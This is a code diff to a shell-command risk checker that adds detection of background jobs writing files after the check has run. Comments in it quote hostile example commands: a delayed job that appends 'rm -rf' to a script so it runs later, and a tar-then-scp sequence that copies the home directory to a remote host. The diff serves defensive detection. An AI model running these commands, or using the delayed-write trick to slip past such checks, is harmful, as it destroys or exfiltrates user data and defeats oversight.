@@ -293,6 +293,7 @@ public:
         source.reset();
         give_group_inputs(groups, depth);
         for (size_t i = 0; i < segments.size(); ++i) {
+            leaves_a_job_ = leaves_a_job_ || segments[i].background;
             const bool piped_into = i > 0 && segments[i - 1].piped;
             if (keep) {
                 classify_segment(parsed[i], depth, piped_into);
@@ -318,6 +319,11 @@ public:
         // Output is redacted by the forms that a secret takes; a copy encoded, packed or cut up takes none of them.
         // Only a store of secrets: a system's settings that the caller counts with credentials are shown as they are.
         if (reads_secret_store_ && transforms_) note(high, "检测到读取凭据或密钥文件并以编码、压缩或变换后的形式输出");
+        // A job left running writes after this rating and after the checks of a later call, which judges a script
+        // by what it holds then: `(sleep 9; echo 'rm -rf ~/w' >> x.sh) &`, then `sh x.sh` holding `sleep 20`.
+        if (leaves_a_job_ && writes_files_) {
+            note(high, "检测到在后台继续运行并写入文件的任务，其写入发生在本次判断之后");
+        }
         if (analysis_.risk_level == critical || command_count_ != 1) analysis_.suggested_prefix.reset();
         // Whatever the text writes may hold what it read: `tar czf /tmp/h.tgz ~` now, `scp /tmp/h.tgz x:` later.
         if (reads_credentials_) {
@@ -1757,6 +1763,7 @@ private:
         if (std::ranges::any_of(links_, [&](const std::string& link) { return key.starts_with(link); })) {
             note(high, "检测到经由本命令所建链接写入，无法确定写入位置", true);
         }
+        if (!key.starts_with("/dev/")) writes_files_ = true;
         // Bounded, so that a flood of writes costs no more than the text.
         if (written_.size() < 4096) written_.insert(key);
         if (written.whole_tree && written_trees_.size() < 256) written_trees_.insert(key);
@@ -1968,6 +1975,8 @@ private:
     bool transforms_ = false;                        ///< some command gives what it reads in another form
     /// A program that this rating does not know read a store: where it wrote what it read is not known.
     bool copies_unseen_ = false;
+    bool leaves_a_job_ = false;  ///< some part runs on in the background
+    bool writes_files_ = false;  ///< some part writes a file that is not a device
     std::unordered_set<std::string> written_;        ///< what the command wrote so far, by `remote_path_key`
     std::unordered_set<std::string> written_trees_;  ///< the folders among them that it wrote whole
     std::vector<std::string> links_;                 ///< the links that it made so far, by `remote_path_key`
